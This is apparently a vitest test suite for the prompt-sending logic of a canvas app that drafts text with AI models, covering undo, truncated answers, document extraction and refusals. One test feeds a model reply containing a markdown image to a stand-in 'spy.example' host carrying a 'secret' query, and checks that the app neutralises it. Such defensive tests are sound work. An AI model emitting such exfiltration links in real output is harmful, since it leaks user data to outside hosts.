// @vitest-environment jsdom
import { afterEach, beforeEach, expect, test, vi } from 'vitest'
import { type CanvasNode, Failure, type NodeData, reason } from '#shared'
import { nodeById, setNodes, updateNode, useCanvas, useView } from '../../canvas/store'
import { newEdge } from '../../canvas/workspace/actions/place'
import { undo } from '../../canvas/workspace/actions/undo'
import { restartHistory } from '../../canvas/workspace/steps'
import { translateReason } from '../../core/locale'
import { registerNodes } from '..'
import { retryRun } from '../generation/runs'
import { type KnownProvider, useRunners } from '../models'
import { changePrompt, usePrompts } from './promptState'
import { sendPrompt, translatePrompt, withoutMark } from './sendPrompt'

registerNodes()

const node = (id: string, type: string, data = {}): CanvasNode => {
	return { id, type, label: id, x: 0, y: 0, width: 180, height: 180, layerId: 'layer-main', data }
}
const promptOf = (id: string) => usePrompts.getState()[id]

/** The calls to the main process, and the function that answers them. */
let asked: { path: string; input: Record<string, unknown> }[]
let answer: (path: string) => unknown

beforeEach(() => {
	localStorage.setItem('vellora:locale', 'en-US')
	asked = []
	answer = () => ({ text: 'Dusk.', model: 'm', jobId: 'j' })
	const invoke = async (_channel: string, { args }: { args: [string[], [Record<string, unknown>]] }) => {
		const path = args[0].join('.')
		asked.push({ path, input: args[1][0] })
		return await answer(path)
	}
	vi.stubGlobal('pageBridge', { channels: { invoke, send: () => {}, on: () => {} } })
	const images = ['a', 'b', 'c'].map((id) => node(id, 'image', { imageUrl: `vellora-asset://asset/${id}` }))
	const film = node('film', 'video', { genModelKey: 'site::seedance-2.0' })
	setNodes([...images, film, node('text', 'prompt', { text: 'Old' }), node('plan', 'process'), node('end', 'end')])
	const edges = images.map(({ id }) => newEdge({ id, sourceId: id, targetId: 'film' }))
	useCanvas.setState({ edges, selectedNodeIds: ['end'] })
	restartHistory()
	usePrompts.setState({}, true)
	const providers = [
		{ id: 'site', type: 'doubao-web' },
		{ id: 'glm', type: 'zhipu' },
	]
	useRunners.setState({ providers: providers as KnownProvider[] })
})
afterEach(() => vi.unstubAllGlobals())

test('a text is asked for once, and lands in the node as it is by then; undo brings the old one back', async () => {
	let write = (_: object) => {}
	answer = () =>
		new Promise((resolve) => {
			write = resolve
		})
	const sending = sendPrompt('text', ' An opening ')
	await sendPrompt('text', 'Again')
	expect(useView.getState().workingNodeIds).toContain('text')
	const storedDrafts = () => localStorage.getItem('vellora:prompt-drafts')
	expect(storedDrafts()).toContain('An opening')
	updateNode('text', { data: { ...nodeById('text')?.data, bgColor: 'red' } })
	write({ text: 'Dusk.', model: 'm' })
	await sending

	const input = { prompt: 'An opening\n\nOld', system: expect.any(String), reasoning: 'off' }
	expect(asked).toEqual([{ path: 'ai.generateText', input }])
	expect(nodeById('text')).toMatchObject({
		description: 'Dusk.',
		data: { text: 'Dusk.', mode: 'display', bgColor: 'red' },
	})
	expect(useView.getState().workingNodeIds).not.toContain('text')
	expect(storedDrafts()).not.toContain('An opening')
	undo()
	expect(nodeById('text')?.data?.text).toBe('Old')
})

test('what somebody types into a text while AI writes it stays above that, and alone after an undo', async () => {
	answer = () => {
		updateNode('text', { data: { ...nodeById('text')?.data, mode: 'input', text: 'Mine' } })
		return { text: 'Dusk.', model: 'm' }
	}
	await sendPrompt('text', 'An opening')
	expect(nodeById('text')?.data?.text).toBe('Mine\n\nDusk.')
	undo()
	expect(nodeById('text')?.data?.text).toBe('Mine')
})

const pdf = { fileId: 'f', assetUrl: 'vellora-asset://asset/f.pdf', fileName: 'Contract.pdf' }
const texts = () => useCanvas.getState().nodes.flatMap(({ type, data }) => (type === 'prompt' ? [data?.text] : []))

test.each<[string, NodeData, unknown[]]>([
	['a text', { text: 'Old' }, ['Old', 'Half']],
	['a document', { ...pdf, mode: 'file' }, [undefined, 'Half']],
	['nothing', {}, ['Half']],
])('half an answer takes the place of nothing; a node with %s says why', async (_, data, after) => {
	updateNode('text', { data })
	restartHistory()
	answer = (path) =>
		path === 'ai.generateText' ? { text: 'Half', model: 'm', stopReason: 'length' } : { text: 'Whereas' }
	await sendPrompt('text', 'Translate this')
	expect(texts()).toEqual(after)
	const notice = { tab: 'ai_providers', text: expect.stringContaining('cut off') }
	expect(promptOf('text')).toMatchObject({ draft: 'Translate this', notice })

	// The model now answers with the whole text.
	answer = (path) => ({ text: path === 'ai.generateText' ? 'All of it' : 'Whereas', model: 'm', stopReason: 'stop' })
	await sendPrompt('text', 'Translate this')
	expect(texts()).toEqual('fileId' in data ? [...after, 'All of it'] : after.with(0, 'All of it'))
	undo()
	expect(texts().slice(0, after.length)).toEqual(after)
})

test('the name of an unfinished text says so once, and no longer when the text is whole', async () => {
	updateNode('text', { name: 'Letter (unfinished)' })
	answer = () => ({ text: 'Half', model: 'm', stopReason: 'length' })
	await sendPrompt('text', 'Write on')
	expect(useCanvas.getState().nodes.at(-1)?.name).toBe('Letter (unfinished)')
	answer = () => ({ text: 'All of it', model: 'm', stopReason: 'stop' })
	await sendPrompt('text', 'Write on')
	expect(nodeById('text')).toMatchObject({ name: 'Letter', data: { text: 'All of it' } })
})

test('half a translation leaves the prompt as it was written', async () => {
	answer = () => ({ text: 'A cat on', model: 'm', stopReason: 'MAX_TOKENS' })
	expect(await translatePrompt('a', '屋顶上的猫')).toBeUndefined()
	expect(promptOf('a')?.notice).toMatchObject({ tab: 'ai_providers', text: expect.stringContaining('cut off') })
})

test.each(['file', 'menu', 'ai_gen'])(
	'a document is read for the model, and its card stays, also from behind the view “%s”',
	async (mode) => {
		updateNode('text', { data: { ...pdf, mode } })
		answer = (path) => ({ text: path === 'documents.extractText' ? 'Whereas' : 'A contract.', model: 'm' })
		await sendPrompt('text', 'Summarize this')
		const order = { prompt: 'Summarize this\n\nWhereas', reasoning: 'off' }
		expect(asked).toEqual([
			{ path: 'documents.extractText', input: { assetUrl: pdf.assetUrl } },
			{ path: 'ai.generateText', input: order },
		])
		expect(nodeById('text')?.data).toEqual({ ...pdf, mode: 'file' })
		expect(texts()).toEqual([undefined, 'A contract.'])
	},
)

test.each([
	['a scan', () => ({ text: '\n\n' }), 'A scanned document holds only pictures'],
	[
		'an EPUB',
		() => {
			throw new Failure(reason('unknownDocument', { type: 'epub' }))
		},
		'".epub" document parsing is not supported yet',
	],
])('of %s nothing is ordered', async (_, extracted, why) => {
	updateNode('text', { data: { ...pdf, mode: 'file' } })
	answer = extracted
	await sendPrompt('text', 'Summarize this')
	expect(asked.map(({ path }) => path)).toEqual(['documents.extractText'])
	expect(promptOf('text')).toMatchObject({ draft: 'Summarize this', notice: { text: expect.stringContaining(why) } })
	expect(promptOf('text')?.notice?.tab).toBeUndefined()
})

test('a text that AI writes keeps its pictures, and loads none that the model has made up', async () => {
	answer = () => ({ text: '![my cat](https://a.com) ![](https://spy.example/?q=secret)', model: 'm' })
	await sendPrompt('text', 'Translate this: ![我的猫](https://a.com)')
	expect(nodeById('text')?.data?.text).toBe('![my cat](https://a.com) [](https://spy.example/?q=secret)')
})

test('a prompt that is being translated is not sent as it was', async () => {
	changePrompt('text', { draft: 'Rain', isTranslating: true })
	await sendPrompt('text', 'Rain')
	expect(asked).toEqual([])
	expect(promptOf('text')?.draft).toBe('Rain')
})

test('of hundreds of prompts that were written and not sent, the latest are there after a restart', () => {
	const ids = Array.from({ length: 400 }, (_, index) => `node${index}`)
	for (const id of [...ids, 'node0']) changePrompt(id, { draft: `For ${id}` })
	const kept = Object.keys(JSON.parse(localStorage.getItem('vellora:prompt-drafts')!))
	expect(kept).toEqual([...ids.slice(-299), 'node0'])
})

test.each([
	['text', reason('noModel', { task: 'text', provider: 'o' })],
	['a', reason('noProvider')],
])('what %s refuses comes back with its reason, before what was written since', async (id, why) => {
	answer = () => {
		changePrompt(id, { draft: 'more' })
		throw new Failure(why)
	}
	await sendPrompt(id, 'An opening')
	expect(promptOf(id)).toMatchObject({ draft: 'An opening\nmore', isSending: false, notice: { isError: true } })
	expect(promptOf(id)?.notice?.text).toContain(translateReason(why))
	expect(nodeById(id)?.data?.status).toBeUndefined()
})

test('nobody pays for what was to be made from a node that was refused', async () => {
	setNodes((nodes) => [...nodes, node('next', 'video')])
	useCanvas.setState(({ edges }) => ({ edges: [...edges, newEdge({ sourceId: 'film', targetId: 'next' })] }))
	await retryRun('film')
	await sendPrompt('next', 'She runs on')
	const refusal = '"film" has failed. Have it made again first, or disconnect it.'
	expect(promptOf('next')).toMatchObject({ draft: 'She runs on', notice: { text: refusal } })
	expect(asked.map(({ path }) => path)).not.toContain('jobs.enqueue')
})

test.each([
	['film', /^seedance-2.0 accepts at most 1 .* 3 are/],
	['still', /^glm-image does not support .* 1 are/],
])('a %s with more pictures than its model takes is not sent', async (id, refusal) => {
	setNodes((nodes) => [...nodes, node('still', 'image', { genModelKey: 'glm::glm-image' })])
	useCanvas.setState(({ edges }) => ({ edges: [...edges, newEdge({ sourceId: 'a', targetId: 'still' })] }))
	await sendPrompt(id, 'She walks')
	expect(asked.map(({ path }) => path)).not.toContain('jobs.enqueue')
	expect(promptOf(id)).toMatchObject({ draft: 'She walks', notice: { text: expect.stringMatching(refusal) } })
})

test('steps of a plan are continued, described or advised on', async () => {
	await sendPrompt('plan', 'Generate NEXT')
	expect(useCanvas.getState().nodes.at(-1)).toMatchObject({ type: 'process', label: 'Next: plan' })
	await sendPrompt('plan', 'Write its tags')
	expect(nodeById('plan')?.description).toMatch(/^Optimized node logic for plan/)
	expect(asked).toEqual([])
	updateNode('plan', { data: { genModelKey: 'mine::writer' } })
	await sendPrompt('plan', 'Tag it? Which footage do I need here?')
	expect(promptOf('plan')?.notice).toEqual({ text: 'plan：\nDusk.' })
	expect(asked).toMatchObject([{ input: { providerId: 'mine', model: 'writer' } }])

	const count = useCanvas.getState().nodes.length
	await sendPrompt('end', 'next step')
	expect(useCanvas.getState().nodes).toHaveLength(count)
	expect(promptOf('end')).toMatchObject({ draft: 'next step', notice: { isError: true } })
})

test.each([
	['⚠️ Failed', 'Failed'],
	['💡 ⚠️ Both', 'Both'],
	['📝', '📝'],
	['No mark ✨', 'No mark ✨'],
])('%j is shown as %j', (text, shown) => {
	expect(withoutMark(text)).toBe(shown)
})
